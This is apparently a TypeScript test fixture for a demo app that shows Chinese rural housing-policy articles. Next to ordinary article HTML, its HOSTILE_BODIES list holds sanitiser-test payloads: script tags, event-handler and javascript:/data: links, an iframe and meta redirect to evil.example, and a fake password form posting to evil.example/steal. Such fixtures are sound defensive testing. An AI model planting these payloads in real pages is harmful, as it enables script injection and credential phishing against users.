// HTML bodies of the demo's announcements and articles: paragraphs, a picture, a table, a link;
// and a few hostile ones that the app must show as harmless text or nothing.

const IMG = {
  village: '/demo-img/banner_village.svg',
  safety: '/demo-img/banner_safety.svg',
  policy: '/demo-img/banner_policy.svg',
  meeting: '/demo-img/news_meeting.svg',
  inspect: '/demo-img/news_inspect.svg',
  training: '/demo-img/news_training.svg',
  frame: '/demo-img/site_frame.svg',
  foundation: '/demo-img/site_foundation.svg',
  finished: '/demo-img/site_finished.svg',
} as const;
export const DEMO_PICTURES = IMG;

/** The demo's address for "read more" links; they open outside the app. */
export const OUTSIDE_LINK = 'https://example.org/domvara/zhengce/2025';

/** The window flag that the hostile bodies' scripts would set. */
export const HOSTILE_FLAG = '__domvaraHostile';

const TABLE = `<table><thead><tr><th>阶段</th><th>办理部门</th><th>时限</th></tr></thead><tbody>
<tr><td>村级审查</td><td>村民委员会</td><td>5个工作日</td></tr>
<tr><td>乡镇审批</td><td>乡镇人民政府</td><td>10个工作日</td></tr>
<tr><td>开工放样</td><td>乡镇规划建设办</td><td>3个工作日</td></tr>
<tr><td>竣工验收</td><td>乡镇联合验收组</td><td>7个工作日</td></tr></tbody></table>`;

/** A plain article body built from its title; `n` picks which parts it has. */
export function articleBody(title: string, n: number, picture: string = IMG.village): string {
  const parts = [
    `<p style="text-indent: 2em">为进一步规范农村住房建设管理，保障农民群众生命财产安全，现就“${title}”有关事项说明如下。</p>`,
    '<h3>一、总体要求</h3>',
    '<p>坚持<strong>先审批、后建设</strong>，坚持<em>安全第一、质量为本</em>，做到建房有规划、施工有监管、验收有标准。</p>',
  ];
  if (n % 3 !== 2) parts.push(`<p><img src="${picture}" alt="示意图"></p>`);
  parts.push('<h3>二、主要内容</h3>', '<ul><li>申请人持身份证明、宅基地资料向村委会提出申请；</li><li>乡镇人民政府组织审查并在规定时限内答复；</li><li>施工期间接受网格员巡查，发现问题及时整改。</li></ul>');
  if (n % 2 === 0) parts.push('<p>各环节办理时限见下表：</p>', TABLE);
  parts.push(`<p>详细内容请查阅<a href="${OUTSIDE_LINK}">政策原文</a>，如有疑问请咨询当地乡镇规划建设办。</p>`);
  parts.push('<p style="text-align: right">县住房和城乡建设局</p>');
  return parts.join('\n');
}

/** Bodies that try to run script, leave the app or cover it. */
export const HOSTILE_BODIES: readonly string[] = [
  `<p>关于规范建房秩序的通知正文。</p><script>window.${HOSTILE_FLAG} = 'script'</script>
<img src="/no-such-picture.png" onerror="window.${HOSTILE_FLAG} = 'onerror'">
<p onclick="window.${HOSTILE_FLAG} = 'onclick'">点击这段文字不会发生任何事。</p>
<p><a href="javascript:window.${HOSTILE_FLAG}='link'">一个脚本链接</a></p>`,
  `<p>本文含有外部嵌入内容。</p><iframe src="https://evil.example/"></iframe>
<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>
<meta http-equiv="refresh" content="0;url=https://evil.example/">
<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red;z-index:9999">覆盖整个页面的层</div>
<svg onload="window.${HOSTILE_FLAG} = 'svg'"><circle r="10"></circle></svg>
<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a></p>`,
  `<style>body { display: none }</style><p>样式表不会影响页面。</p>
<details open ontoggle="window.${HOSTILE_FLAG} = 'details'"><summary>详情</summary></details>
<a href="${OUTSIDE_LINK}" target="_self">在应用内打开的尝试</a>`,
];
